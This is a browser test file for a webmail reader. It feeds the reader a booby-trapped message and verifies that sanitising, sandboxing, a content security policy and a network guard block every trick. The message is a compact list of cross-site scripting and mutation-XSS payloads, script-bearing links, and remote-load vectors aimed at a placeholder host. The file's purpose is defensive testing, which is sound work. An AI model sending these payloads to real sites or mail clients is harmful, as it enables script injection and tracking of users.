/*
 * Feeds the mail reader a message full of script, link and remote-resource tricks, then checks
 * from three sides that none takes effect: marks left on the windows, what remains in the
 * message's document, and which requests try to leave the machine. The network guard goes in
 * first, then the real answer for one newsletter is altered on its way to the page, and only then
 * is that message opened. Checks with images blocked come before the clicks and the forced script,
 * which add requests and console errors of their own. Allowing the images comes last, and shows
 * that the guard does notice outgoing requests.
 */
import { describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import type { MessageBody, MessageSummary } from '../src/client/records';
import { VIEWPORT_NAMES, openPage, shot, signInAsDemo, useServerAndBrowser, apiCall } from './harness';

/**
 * Callbacks given to `page.evaluate` run in the browser and cannot see this module's constants, so
 * the selector is passed to them as an argument.
 */
const FRAME = 'iframe[title="Contenu du message"]';
/**
 * NEVER_LOADED and POLICY_REFUSALS spell this host out in their patterns, so a change here has to
 * be made there too.
 */
const TRAP_HOST = 'piege.exemple.bf';
const SAFE_LINK = 'https://lettre.exemple.bf/article?id=1';
const MAP_LINK = 'https://lettre.exemple.bf/carte';

/** Every trick below would set `__elokaPwned` on the application's window if any script ran. */
const HOSTILE_HTML = `
<div id="piege">
<p>Message piégé pour le test.</p>
<script>parent.__elokaPwned = 'script'; window.__elokaPwned = 'script';</script>
<SCRIPT SRC="https://${TRAP_HOST}/x.js"></SCRIPT>
<img src="data:," onerror="parent.__elokaPwned='onerror'" alt="">
<IMG SRC="JaVaScRiPt:parent.__elokaPwned='img-js'" alt="">
<svg onload="parent.__elokaPwned='svg'"><script>parent.__elokaPwned='svg-script'</script><image href="https://${TRAP_HOST}/svg.png"/></svg>
<math><mtext><table><mglyph><style><img src=x onerror="parent.__elokaPwned='mxss'"></style></mglyph></table></mtext></math>
<a href="javascript:parent.__elokaPwned='link'">Lien piégé</a>
<a href=" JAVASCRIPT:parent.__elokaPwned='link2'">Lien piégé majuscules</a>
<a href="data:text/html,&lt;script&gt;parent.__elokaPwned='data'&lt;/script&gt;">Lien data</a>
<a href="${SAFE_LINK}">Lire l’article</a>
<img id="carte" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" width="120" height="40" usemap="#carte" alt="Carte">
<map name="carte"><area shape="rect" coords="0,0,120,40" href="${MAP_LINK}" alt="Carte"></map>
<iframe src="https://${TRAP_HOST}/cadre"></iframe>
<object data="https://${TRAP_HOST}/objet"></object>
<embed src="https://${TRAP_HOST}/embed">
<base href="https://${TRAP_HOST}/">
<meta http-equiv="refresh" content="0;url=https://${TRAP_HOST}/refresh">
<link rel="stylesheet" href="https://${TRAP_HOST}/style.css">
<style>@import url("https://${TRAP_HOST}/import.css"); @import 'https://${TRAP_HOST}/import2.css'; .fond { background: url(//${TRAP_HOST}/fond.png) }</style>
<div class="fond" style="background-image: url( 'HTTPS://${TRAP_HOST}/style.png' )">fond</div>
<img srcset="https://${TRAP_HOST}/a.png 1x, //${TRAP_HOST}/b.png 2x" alt="">
<img src=" //${TRAP_HOST}/pixel.gif" width="1" height="1" alt="">
<table background="https://${TRAP_HOST}/table.png"><tr><td background="http://${TRAP_HOST}/td.png">cellule</td></tr></table>
<video poster="https://${TRAP_HOST}/poster.png" src="https://${TRAP_HOST}/v.mp4"></video>
<audio src="https://${TRAP_HOST}/a.mp3"></audio>
<form action="https://${TRAP_HOST}/form"><input name="q"><button formaction="https://${TRAP_HOST}/f2">Envoyer</button></form>
<p><img """><script>parent.__elokaPwned='malformed'</script>"></p>
<div data-x="1" onmouseover="parent.__elokaPwned='hover'">survol</div>
</div>`;

/**
 * Lists the trap's addresses that must stay unrequested even after images are allowed. Plain
 * pictures such as `a.png`, `pixel.gif` or `td.png` are left out, since they may then be fetched.
 * `import2?\.css` covers both `import.css` and `import2.css`.
 */
const NEVER_LOADED =
  /\/\/piege\.exemple\.bf\/(x\.js|svg\.png|cadre|objet|embed|refresh|style\.css|import2?\.css|form|f2|v\.mp4|a\.mp3|poster\.png)/;

/**
 * `URL.hostname` keeps the brackets around an IPv6 address, hence `[::1]`.
 */
const LOOPBACK = new Set(['127.0.0.1', 'localhost', '[::1]']);

const leavesMachine = (address: string): boolean => {
  const url = new URL(address);
  return (url.protocol === 'http:' || url.protocol === 'https:') && !LOOPBACK.has(url.hostname);
};

/** Watches every request of the browser context and stops, before the network, any that would leave. */
async function guardNetwork(
  context: BrowserContext,
  page: Page,
): Promise<{ seen: string[]; stopped: string[] }> {
  const seen: string[] = [];
  const stopped: string[] = [];
  // This listener hears the first page only. Requests made by a popup appear in `stopped` alone,
  // which is why the link checks read that list.
  page.on('request', (request) => {
    if (leavesMachine(request.url())) seen.push(request.url());
  });
  // Routing on the context rather than on the page also covers windows opened later by a click.
  await context.route('**/*', (route) => {
    const address = route.request().url();
    if (!leavesMachine(address)) return route.continue();
    stopped.push(address);
    return route.abort('blockedbyclient');
  });
  // Both arrays go on filling after the return, so the caller sees later requests through the same
  // references.
  return { seen, stopped };
}

/** A demonstration newsletter whose HTML shows remote images. */
async function findNewsletter(page: Page): Promise<{ id: number; imageHost: string }> {
  const rows = await apiCall<MessageSummary[]>(page, 'messages.list', {
    filter: 'all',
    category: 'newsletters',
    state: 'all',
    limit: 50,
  });
  // Bodies are fetched one at a time, and the search ends at the first that qualifies.
  for (const row of rows) {
    const body = await apiCall<MessageBody>(page, 'messages.full', { id: row.id });
    const remote = /<img[^>]+src="(https:\/\/[^"/]+)\//i.exec(body.html ?? '');
    if (remote) return { id: row.id, imageHost: new URL(remote[1]).hostname };
  }
  throw new Error('no newsletter with remote images in the demonstration mail');
}

/** Serves the real body of the message with the hostile markup in front of it. */
async function poisonBody(page: Page, id: number): Promise<void> {
  // A page route runs before the context's routes, so this handler sees the call ahead of the
  // network guard.
  await page.route('**/api/call', async (route) => {
    const call = route.request().postDataJSON() as { name?: string; args?: { id?: number } } | null;
    // Other calls, and other messages, pass through `fallback` to the next handler, which is the
    // guard. Using `continue` here would skip it.
    if (call?.name !== 'messages.full' || call.args?.id !== id) return route.fallback();
    // The server is really asked, so only the HTML differs from a normal answer.
    const response = await route.fetch();
    const envelope = (await response.json()) as { ok: boolean; data: MessageBody };
    // The original body stays behind the trap because its remote images are needed later, when the
    // images are allowed.
    envelope.data.html = `${HOSTILE_HTML}${envelope.data.html ?? ''}`;
    // `response` carries over the server's status and headers, while `json` replaces the body.
    await route.fulfill({ response, json: envelope });
  });
}

/** What the application's window and the message's document hold after the tricks. */
function inspect(page: Page) {
  return page.evaluate((selector) => {
    const frame = document.querySelector<HTMLIFrameElement>(selector);
    // The parent can read this document only while the sandbox includes `allow-same-origin`;
    // without it `contentDocument` would be null.
    const doc = frame?.contentDocument;
    // Reads two separate marks: `__elokaPwned` is written by the hostile message, `__elokaProbe`
    // by the script this test forces in itself.
    const marks = (win: Window | null | undefined) => [
      (win as { __elokaPwned?: unknown } | null)?.__elokaPwned,
      (win as { __elokaProbe?: unknown } | null)?.__elokaProbe,
    ];
    const all = doc ? Array.from(doc.querySelectorAll('*')) : [];
    // With no document the query counts become -1, so a missing frame cannot pass for a clean 0.
    // `handlers` and `scriptLinks` would still be 0 then, which is why `framed` must be checked
    // with them.
    return {
      framed: Boolean(doc?.getElementById('piege')),
      sandbox: frame?.getAttribute('sandbox'),
      app: marks(window),
      frame: marks(frame?.contentWindow),
      scripts: doc?.querySelectorAll('script').length ?? -1,
      banned: doc
        ? doc.querySelectorAll(
            'body iframe, object, embed, base, body meta, link, svg, math, form, input, button',
          ).length
        : -1,
      handlers: all.filter((el) =>
        Array.from(el.attributes).some((a) => a.name.toLowerCase().startsWith('on')),
      ).length,
      scriptLinks: all.filter((el) => /^\s*(javascript|data):/i.test(el.getAttribute('href') ?? '')).length,
      refresh: doc?.querySelectorAll('meta[http-equiv="refresh" i]').length ?? -1,
    };
  }, FRAME);
}

/** The centre of a link inside the message, in page coordinates, after bringing it into view. */
function linkPoint(page: Page, text: string) {
  return page.evaluate(
    ([selector, label]) => {
      const frame = document.querySelector<HTMLIFrameElement>(selector)!;
      const link = Array.from(frame.contentDocument!.querySelectorAll('a')).find(
        (a) => a.textContent?.trim() === label,
      )!;
      // Scrolling comes before measuring, because both rectangles are relative to what is
      // currently in view.
      link.scrollIntoView({ block: 'center' });
      const inner = link.getBoundingClientRect();
      const outer = frame.getBoundingClientRect();
      // The link's rectangle is relative to the frame, so the frame's own offset is added. With
      // the frame at left 100 and a link at left 20, 60 wide, x is 100 + 20 + 30 = 150.
      return { x: outer.left + inner.left + inner.width / 2, y: outer.top + inner.top + inner.height / 2 };
    },
    [FRAME, text] as const,
  );
}

/**
 * Clicks with the mouse at a point rather than calling the element's `click()`, so the browser's
 * own hit testing decides what receives it.
 */
async function press(page: Page, text: string): Promise<void> {
  const { x, y } = await linkPoint(page, text);
  await page.mouse.click(x, y);
}

// What the browser reports once the checks themselves force scripts and images at the locks.
const CONTROL_NOISE = [
  /^Blocked script execution in '[^']*' because the document's frame is sandboxed/,
  /net::ERR_BLOCKED_BY_CLIENT/,
];
// The page's policy refuses the trap's handlers and base address as soon as the cleaner parses them.
const POLICY_REFUSALS = [
  /^Executing inline event handler violates the following Content Security Policy directive 'script-src 'self''/,
  /^Setting the document's base URI to 'https:\/\/piege\.exemple\.bf\/' violates the following Content Security Policy/,
];
/**
 * Keeps the messages that match none of the given patterns, so that an error of an unlisted kind
 * still fails the test.
 */
const unexpected = (errors: string[], noise: RegExp[]) =>
  errors.filter((text) => !noise.some((pattern) => pattern.test(text)));

/**
 * Created once for the module, so every width uses the same server and browser.
 */
const running = useServerAndBrowser();

describe.each(VIEWPORT_NAMES)('hostile mail at %s width', (viewport) => {
  it('runs no script, sends nothing out while images are blocked, and never navigates the app', async () => {
    const { page, context, errors } = await openPage(running.browser, running.server.url, viewport);
    // Watched from a fresh load, so the application's own start is checked too.
    const network = await guardNetwork(context, page);
    const start = await page.reload();
    // The semicolon right after `'self'` matters: a policy listing a further script source would
    // not match.
    expect(start?.headers()['content-security-policy']).toMatch(/script-src 'self';/);
    await signInAsDemo(page);

    const newsletter = await findNewsletter(page);
    // Has to be in place before the hash changes, or the reader would receive the unaltered body.
    await poisonBody(page, newsletter.id);
    await page.evaluate((id) => (location.hash = `#/messages/${id}`), newsletter.id);
    // Taken once the message is open; each later navigation check compares against this address.
    const appAddress = page.url();

    await page.getByRole('button', { name: 'Afficher les images' }).waitFor();
    // Waits for the altered body, not just any frame, and for its images to settle. `complete` is
    // also true for an image that failed, so blocked ones do not hold this up.
    await page.waitForFunction((selector) => {
      const doc = document.querySelector<HTMLIFrameElement>(selector)?.contentDocument;
      return (
        Boolean(doc?.getElementById('piege')) && Array.from(doc!.images).every((image) => image.complete)
      );
    }, FRAME);
    // An absence has no event to wait for, so a short pause gives late requests and handlers time
    // to show themselves.
    await page.waitForTimeout(500);

    // Images blocked: nothing was even asked of the network outside this machine.
    expect(network.seen).toEqual([]);
    // Checked beside `seen` because the guard also covers other pages of the context.
    expect(network.stopped).toEqual([]);
    expect(await inspect(page)).toEqual({
      framed: true,
      sandbox: 'allow-same-origin',
      app: [undefined, undefined],
      frame: [undefined, undefined],
      scripts: 0,
      banned: 0,
      handlers: 0,
      scriptLinks: 0,
      refresh: 0,
    });
    expect(unexpected(errors, POLICY_REFUSALS)).toEqual([]);
    await shot(page, `mail-safety-${viewport}`);

    // A web link opens outside in a new window; the application stays where it was.
    const popup = context.waitForEvent('page', { timeout: 5000 });
    // The wait for the popup is already running at this point; started after the click, it could
    // miss the event.
    await press(page, 'Lire l’article');
    const opened = await popup;
    // The popup's request is aborted by the guard, yet its address is recorded first, which proves
    // where the link led.
    await expect.poll(() => network.stopped).toContain(SAFE_LINK);
    expect(page.url()).toBe(appAddress);
    await opened.close();

    // An image-map area is a link too: it opens outside, never inside the frame.
    const mapPopup = context.waitForEvent('page', { timeout: 5000 });
    const area = await page.evaluate((selector) => {
      const frame = document.querySelector<HTMLIFrameElement>(selector)!;
      const image = frame.contentDocument!.getElementById('carte')!;
      image.scrollIntoView({ block: 'center' });
      const inner = image.getBoundingClientRect();
      const outer = frame.getBoundingClientRect();
      // The image is 120 × 40, so adding 60 and 20 aims at its centre, well within the area's
      // `0,0,120,40` rectangle.
      return { x: outer.left + inner.left + 60, y: outer.top + inner.top + 20 };
    }, FRAME);
    await page.mouse.click(area.x, area.y);
    const mapOpened = await mapPopup;
    await expect.poll(() => network.stopped).toContain(MAP_LINK);
    expect(page.url()).toBe(appAddress);
    // The trap's element is still in the frame, so the area did not load its target there.
    expect((await inspect(page)).framed).toBe(true);
    await mapOpened.close();

    // Links whose address was a script lead nowhere.
    const pagesBefore = context.pages().length;
    for (const text of ['Lien piégé', 'Lien piégé majuscules', 'Lien data']) await press(page, text);
    await page.waitForTimeout(500);
    // Compared with the count taken just before the three clicks, so a single extra window would
    // fail it.
    expect(context.pages()).toHaveLength(pagesBefore);
    expect(page.url()).toBe(appAddress);

    // The frame itself refuses scripts, even ones the cleaning could have missed.
    await page.evaluate((selector) => {
      const doc = document.querySelector<HTMLIFrameElement>(selector)!.contentDocument!;
      const script = doc.createElement('script');
      script.textContent = 'parent.__elokaProbe = "script"';
      doc.body.append(script);
      // Tries the second route to execution: an inline handler, fired at once by the `click()`
      // below, after the appended script element.
      doc.body.setAttribute('onclick', 'parent.__elokaProbe = "handler"');
      doc.body.click();
    }, FRAME);
    const after = await inspect(page);
    expect([after.app, after.frame]).toEqual([
      [undefined, undefined],
      [undefined, undefined],
    ]);

    // Once asked for, the newsletter's images do go for the network (stopped here): the watch works.
    await page.getByRole('button', { name: 'Afficher les images' }).click();
    // Only the newsletter's own host counts here, since the trap's pictures could also be
    // requested by now.
    await expect
      .poll(() => network.stopped.some((address) => new URL(address).hostname === newsletter.imageHost))
      .toBe(true);
    // Allowing images lets images through, never the frames, objects, scripts, styles or media of the trap.
    expect(network.stopped.filter((address) => NEVER_LOADED.test(address))).toEqual([]);
    expect(page.url()).toBe(appAddress);
    // CONTROL_NOISE is accepted only in this last check. In the earlier one, a blocked request or
    // a refused script would have counted as an error.
    expect(unexpected(errors, [...CONTROL_NOISE, ...POLICY_REFUSALS])).toEqual([]);
    await context.close();
  });
});
